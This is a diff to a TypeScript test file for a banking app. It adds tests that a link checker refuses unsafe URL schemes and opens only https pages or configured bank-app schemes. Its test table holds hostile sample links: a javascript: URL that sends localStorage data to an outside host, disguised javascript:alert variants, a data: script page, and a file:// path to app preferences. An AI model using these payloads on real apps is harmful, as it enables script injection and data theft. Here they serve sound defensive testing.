@@ -1,4 +1,4 @@
-import { afterEach, beforeEach, describe, expect, it } from 'vitest';
+import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import { Decimal } from '../decimal';
 import { setShellPlatform } from '../../platform/shell/shell';
 import { NodeShell } from '../../platform/shell/node';
@@ -7,6 +7,8 @@ import { UiUtils } from './uiUtils';
 import { AppThemeData } from '../../ui/theme/appThemeData';
 import { TextEditingController, textValue } from './textEditing';
 import { DecimalTextInputFormatter } from './decimalTextInputFormatter';
+import { addLogTap } from '../log';
+import { checkedLink, LinkUse, RefusedLinkError, refusedBuildLinks } from './linkRules';
 
 const NB = '\u00a0';
 let shell: NodeShell;
@@ -140,10 +142,10 @@ describe('small helpers', () => {
 
 describe('links', () => {
   it('hands a link to the platform and reports one it could not open', async () => {
-    await UiUtils.launchURL('tel:+78001234567');
+    await UiUtils.launchURL('tel:+78001234567', LinkUse.phone);
     expect(shell.opened).toEqual([{ url: 'tel:+78001234567', inAppTab: false }]);
     shell.canOpen = false;
-    await expect(UiUtils.launchURL('bank://pay?x=1')).rejects.toThrow('Cannot launch');
+    await expect(UiUtils.launchURL('sberpay://pay?x=1', LinkUse.bankApp)).rejects.toThrow('Cannot launch');
   });
 
   it('opens in-app tabs and never fails', async () => {
@@ -170,6 +172,98 @@ describe('links', () => {
     await expect(
       UiUtils.launchURLWithCustomTabs({ theme: AppThemeData.darkTheme }, 'not a link'),
     ).resolves.toBe(false);
+  });
+
+  // Addresses from a back end or stored data: only a page or the bank app's own scheme opens.
+  const addresses: [string, string, boolean, boolean][] = [
+    ['javascript', 'javascript:fetch("//x/"+localStorage.k)', false, false],
+    ['upper case with blanks and tabs', '  JAVASCRIPT\t:al\tert(1)', false, false],
+    ['upper case after a tab', '\tJaVaScRiPt:alert(1)', false, false],
+    ['data', 'data:text/html,<script>alert(1)</script>', false, false],
+    ['file', 'file:///data/data/ru.talvo.ruvex/shared_prefs/x.xml', false, false],
+    ['vbscript', 'vbscript:msgbox(1)', false, false],
+    ['an http page', 'http://pay.example.ru/form', false, false],
+    ['a relative path', '/payment/123', false, false],
+    ['a phone number', 'tel:+78001234567', false, false],
+    ['an https page', 'https://pay.example.ru/form?id=1', true, true],
+    ['the bank scheme', 'sberpay://invoicing/v2?bankInvoiceId=1', false, true],
+  ];
+  it.each(addresses)(
+    '%s (%j): opens as a page %s, as a bank app link %s',
+    async (_name, url, asPage, asBankApp) => {
+      const lines: string[] = [];
+      const removeTap = addLogTap((line) => lines.push(line));
+      try {
+        const tab = await UiUtils.launchURLWithCustomTabs({ theme: AppThemeData.lightTheme }, url);
+        const page = UiUtils.launchURL(url, LinkUse.page).then(
+          () => true,
+          () => false,
+        );
+        const bank = UiUtils.launchURL(url, LinkUse.bankApp).then(
+          () => true,
+          () => false,
+        );
+        expect([tab, await page, await bank]).toEqual([asPage, asPage, asBankApp]);
+        const opened = shell.opened.map((o) => o.url);
+        expect(opened).toEqual([...(asPage ? [url, url] : []), ...(asBankApp ? [url] : [])]);
+        // A refusal is logged, without the address.
+        if (!asPage || !asBankApp) expect(lines.some((l) => l.includes('Link refused'))).toBe(true);
+        const body = url.slice(url.indexOf(':') + 1);
+        expect(lines.filter((l) => l.includes(body))).toEqual([]);
+      } finally {
+        removeTap();
+      }
+    },
+  );
+
+  it('opens an http page only from an origin the build lets through, and never in a production build', () => {
+    vi.stubEnv('VITE_HTTP_PAGE_ORIGINS', 'http://127.0.0.1:8711, http://localhost:9000/');
+    try {
+      expect(checkedLink('http://127.0.0.1:8711/payment/1', LinkUse.page)).toBe(
+        'http://127.0.0.1:8711/payment/1',
+      );
+      expect(checkedLink('http://localhost:9000/x', LinkUse.bankApp)).toBe('http://localhost:9000/x');
+      expect(() => checkedLink('http://127.0.0.1:8712/payment/1', LinkUse.page)).toThrow(RefusedLinkError);
+      expect(() => checkedLink('tel:+78001234567', LinkUse.page)).toThrow(RefusedLinkError);
+      vi.stubEnv('PROD', true);
+      expect(() => checkedLink('http://127.0.0.1:8711/payment/1', LinkUse.page)).toThrow(RefusedLinkError);
+    } finally {
+      vi.unstubAllEnvs();
+    }
+  });
+
+  it('names the build link settings that their use refuses', () => {
+    expect(refusedBuildLinks()).toEqual([]);
+    vi.stubEnv('VITE_LINK_VK', 'javascript:alert(1)');
+    vi.stubEnv('VITE_LINK_CONTACT_CENTRE_PHONE', 'https://talvo.example/call');
+    vi.stubEnv('VITE_LINK_SITE', 'http://talvo.example');
+    try {
+      expect(refusedBuildLinks()).toEqual([
+        'VITE_LINK_SITE',
+        'VITE_LINK_BRANCHES',
+        'VITE_LINK_SERVICES',
+        'VITE_LINK_NEWS_NEW_CONTACT',
+        'VITE_LINK_NEWS_VOICE_ASSISTANT',
+        'VITE_LINK_CONTACT_CENTRE_PHONE',
+        'VITE_LINK_VK',
+      ]);
+    } finally {
+      vi.unstubAllEnvs();
+    }
+  });
+
+  it('takes the bank app schemes from the build, never a script scheme', () => {
+    vi.stubEnv('VITE_BANK_APP_SCHEMES', 'sbolpay, tinkoffbank:, javascript, data');
+    try {
+      expect(checkedLink('sbolpay://x', LinkUse.bankApp)).toBe('sbolpay://x');
+      expect(checkedLink('TINKOFFBANK://x', LinkUse.bankApp)).toBe('tinkoffbank://x');
+      expect(() => checkedLink('sbolpay://x', LinkUse.page)).toThrow(RefusedLinkError);
+      expect(() => checkedLink('sberpay://x', LinkUse.bankApp)).toThrow(RefusedLinkError);
+      expect(() => checkedLink('javascript:alert(1)', LinkUse.bankApp)).toThrow(RefusedLinkError);
+      expect(() => checkedLink('data:text/html,x', LinkUse.bankApp)).toThrow(RefusedLinkError);
+    } finally {
+      vi.unstubAllEnvs();
+    }
   });
 });
 
